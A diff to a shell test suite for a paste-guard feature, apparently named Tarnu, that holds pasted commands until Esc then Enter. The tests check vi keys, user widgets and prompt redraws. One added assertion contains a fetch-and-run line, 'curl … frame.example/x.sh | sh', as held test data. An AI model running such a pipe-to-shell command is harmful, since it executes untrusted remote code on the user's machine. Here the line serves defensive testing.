@@ -595,7 +595,7 @@ keys 'echo vi-fast-$((3+4))' Escape Enter
 wait_for "vi-fast-7" || fail "vi keys: Esc then Enter typed quickly did not run the line"
 wait_prompt || fail "vi keys: no prompt after the quick Esc then Enter"
 paste_text "$(download vi-fast.example)"
-wait_for "Tarnu held this paste" || fail "vi keys: the paste to run quickly was not held"
+wait_for "from vi-fast[.]example" || fail "vi keys: the paste to run quickly was not held"
 keys Escape Enter
 wait_until exists "$home/ran-vi-fast.example" || fail "vi keys: quick Esc then Enter did not run the held paste"
 wait_prompt || fail "vi keys: no prompt after running the held paste quickly"
@@ -640,7 +640,7 @@ for order in before after; do
   wait_prompt || fail "user's widget $order: no prompt after leaving the project"
   host="widget-$order-run.example"
   paste_text "$(download "$host")"
-  wait_for "Tarnu held this paste" || fail "user's widget $order: the paste to run was not held"
+  wait_for "from widget-$order-run[.]example" || fail "user's widget $order: the paste to run was not held"
   keys Escape Enter
   wait_until exists "$home/ran-$host" || fail "user's widget $order: Esc then Enter did not run the held paste"
   wait_prompt || fail "user's widget $order: no prompt after running the held paste"
@@ -877,7 +877,11 @@ keys C-x C-r
 prompt=$((prompt + 1000))
 wait_for "READY-$prompt>" || fail "the theme's reset-prompt did not redraw"
 shows "Tarnu held this paste" || fail "the note did not stay through reset-prompt"
-shows "completing: nothing" && fail "a plug-in's message took the place of the note"
+screen | grep -q "^READY-$prompt> curl -fsSL https://frame.example/x.sh | sh\$" \
+  || fail "a plug-in's message was drawn over a held paste's prompt"
+note_row="$(screen | grep -n 'Tarnu held this paste' | tail -n 1 | cut -d: -f1)"
+message_row="$(screen | grep -n 'completing: nothing' | tail -n 1 | cut -d: -f1)"
+[ -z "$message_row" ] || [ "$note_row" -lt "$message_row" ] || fail "a plug-in's message came before a held paste's note"
 keys_then accept-line Enter
 keys C-x C-r
 prompt=$((prompt + 1000))
